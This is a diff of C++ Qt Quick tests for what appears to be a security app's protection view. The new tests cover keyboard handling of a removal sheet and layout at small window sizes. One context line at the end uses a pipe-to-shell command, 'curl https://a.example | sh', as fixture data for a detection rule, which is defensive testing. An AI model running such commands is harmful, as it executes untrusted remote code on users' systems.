@@ -514,6 +514,114 @@ INSTANTIATE_TEST_SUITE_P(
                     DiskImageKeyCase{"QuestionSpace", true, false, Qt::Key_Space, Qt::NoModifier, false}),
     [](const testing::TestParamInfo<DiskImageKeyCase>& param) { return std::string(param.param.name); });
 
+// "This item can't be removed here" offers Close alone: Return, keypad Enter and Space
+// close it as Close does, once, also when the sheet became so while open; beside Remove
+// (a sheet that asks) no key answers. Before the mend only Escape or a click closed it.
+struct RemoveSheetKeyCase {
+    const char* name;
+    bool canRemove;     // the sheet opens asking, with Cancel and Remove
+    bool becomesClose;  // while open, the item turns out not removable here: Close alone
+    Qt::Key key;
+    Qt::KeyboardModifiers modifiers;
+    bool closes;
+};
+
+void PrintTo(const RemoveSheetKeyCase& c, std::ostream* os)
+{
+    *os << c.name;
+}
+
+class RemoveSheetKey : public ProtectionViewTest, public testing::WithParamInterface<RemoveSheetKeyCase> {};
+
+TEST_P(RemoveSheetKey, AnswersOnlyTheSheetWithCloseAlone)
+{
+    const RemoveSheetKeyCase& c = GetParam();
+    model->inputs = withReport({agent});
+    model->inputs.cannotDisable = !c.canRemove;
+    show();
+    click(findIn(row(agent.id()), u"primaryRemove"_s));
+    settle();
+    ASSERT_NE(overlayItem(u"removeTitle"_s), nullptr);
+    if (c.becomesClose) {
+        model->inputs.cannotDisable = true;
+        model->update();
+        settle();
+    }
+    ASSERT_EQ(overlayItem(u"removeConfirm"_s)->isVisible(), c.canRemove && !c.becomesClose);
+    const QStringList before = model->calls;
+    QKeyEvent press(QEvent::KeyPress, c.key, c.modifiers);
+    QCoreApplication::sendEvent(window.get(), &press);
+    QKeyEvent release(QEvent::KeyRelease, c.key, c.modifiers);
+    QCoreApplication::sendEvent(window.get(), &release);
+    settle();
+    EXPECT_EQ(model->calls.mid(before.size()), c.closes ? QStringList{u"cancelRemove"_s} : QStringList());
+    EXPECT_EQ(overlayItem(u"removeTitle"_s) == nullptr, c.closes);
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Keys, RemoveSheetKey,
+    testing::Values(RemoveSheetKeyCase{"CloseReturn", false, false, Qt::Key_Return, Qt::NoModifier, true},
+                    RemoveSheetKeyCase{"CloseKeypadEnter", false, false, Qt::Key_Enter, Qt::KeypadModifier, true},
+                    RemoveSheetKeyCase{"CloseSpace", false, false, Qt::Key_Space, Qt::NoModifier, true},
+                    RemoveSheetKeyCase{"BecameCloseReturn", true, true, Qt::Key_Return, Qt::NoModifier, true},
+                    RemoveSheetKeyCase{"AskingReturn", true, false, Qt::Key_Return, Qt::NoModifier, false},
+                    RemoveSheetKeyCase{"AskingSpace", true, false, Qt::Key_Space, Qt::NoModifier, false}),
+    [](const testing::TestParamInfo<RemoveSheetKeyCase>& param) { return std::string(param.param.name); });
+
+// The room at the size the smallest window (980 × 640) leaves it beside the rail, less the
+// window's settings notice at its tallest (six lines), and in a 1440 × 900 window.
+struct ProtectionSizeCase {
+    const char* name;
+    int width;
+    int height;
+    bool artwork;  // the room keeps its artwork
+};
+
+void PrintTo(const ProtectionSizeCase& c, std::ostream* os)
+{
+    *os << c.name;
+}
+
+class ProtectionRoomSizes : public ProtectionViewTest, public testing::WithParamInterface<ProtectionSizeCase> {};
+
+// Beside the window's settings notice the findings keep more than a sliver: the offer of
+// instant history, the heading of the list below it and the first finding's name and place
+// stand whole, and the bar at the foot stays in the room; where the artwork would leave
+// less, the room drops it. Before the mend the room kept its artwork and the findings had
+// 192 points: the offer and the list's heading.
+TEST_P(ProtectionRoomSizes, TheFindingsKeepMoreThanASliverBesideTheNotice)
+{
+    const ProtectionSizeCase& c = GetParam();
+    model->inputs = withReport({agent, cron, shell});
+    model->inputs.instantHistoryShellSupported = true;
+    model->inputs.watchForThreats = true;
+    show(c.width, c.height);
+    QQuickItem* scroller = findIn(root, u"sectionScroller"_s);
+    ASSERT_NE(scroller, nullptr);
+    const auto whole = [&](QQuickItem* item) {
+        if (!item || !item->isVisible())
+            return false;
+        const QRectF rect = item->mapRectToItem(scroller, QRectF(0, 0, item->width(), item->height()));
+        return rect.top() >= -0.5 && rect.bottom() <= scroller->height() + 0.5;
+    };
+    ASSERT_GT(model->instantHistoryPhase(), 0);
+    EXPECT_TRUE(whole(findIn(root, u"instantHistoryCard"_s)));
+    EXPECT_TRUE(whole(findIn(row(agent.id()), u"rowTitle"_s))) << "the findings are " << scroller->height() << " points tall";
+    EXPECT_TRUE(whole(findIn(row(agent.id()), u"rowPath"_s)));
+    QQuickItem* bar = findIn(root, u"signatureStatus"_s);
+    const QRectF barRect = bar->mapRectToItem(root, QRectF(0, 0, bar->width(), bar->height()));
+    EXPECT_LE(barRect.bottom(), root->height() + 0.5);
+    EXPECT_EQ(findIn(root, u"roomObject"_s)->isVisible(), c.artwork);
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+INSTANTIATE_TEST_SUITE_P(Sizes, ProtectionRoomSizes,
+                         testing::Values(ProtectionSizeCase{"SmallestWithNotice", 760, 612 - 112, false},
+                                         ProtectionSizeCase{"SmallestWithoutNotice", 760, 612, true},
+                                         ProtectionSizeCase{"LargeWithNotice", 1220, 872 - 112, true}),
+                         [](const testing::TestParamInfo<ProtectionSizeCase>& c) { return std::string(c.param.name); });
+
 TEST_F(ProtectionViewTest, EveryRowsModelPassesTheModelTester)
 {
     model->inputs = withReport({agent, cron, history(u"curl https://a.example | sh"_s, {ProtectionRule::d2})});
